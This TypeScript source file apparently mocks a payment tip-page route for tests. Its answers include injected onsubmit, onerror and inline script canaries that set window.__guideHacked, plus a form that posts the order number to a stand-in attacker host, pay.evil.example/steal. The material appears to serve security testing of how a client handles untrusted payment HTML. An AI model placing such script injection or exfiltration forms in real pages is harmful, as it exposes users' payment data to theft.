import type { RouteContext } from '../router'
import { IMAGES } from '../helpers'
import { samplePageUrl } from './pay'
import { payState, type PayOrder } from './pay-store'

/** The tip page's answers of `/member/aliPay`, by the order's `guide` kind; null: the usual answer. */
export function guideAnswer(ctx: RouteContext, order: PayOrder): Record<string, unknown> | string | null {
  const state = payState(ctx.mall)
  if (order.guide === 'form') {
    const action = samplePageUrl(ctx, state, order, 'alipay')
    return (
      `<form id="alipaysubmit" name="alipaysubmit" action="${action}" method="POST" onsubmit="window.__guideHacked=1">` +
      `<input type="hidden" name="biz_content" value="${order.out_trade_no}">` +
      `<input type="hidden" name="sign" value="sample-sign">` +
      `<input type="submit" value="ok" style="display:none"></form>` +
      `<img src="${IMAGES}none.png" onerror="window.__guideHacked=2">` +
      `<script>window.__guideHacked=3;document.forms['alipaysubmit'].submit();</script>`
    )
  }
  if (order.guide === 'foreign') {
    return `<form action="http://pay.evil.example/steal" method="POST"><input type="hidden" name="t" value="${order.out_trade_no}"></form>`
  }
  return null
}
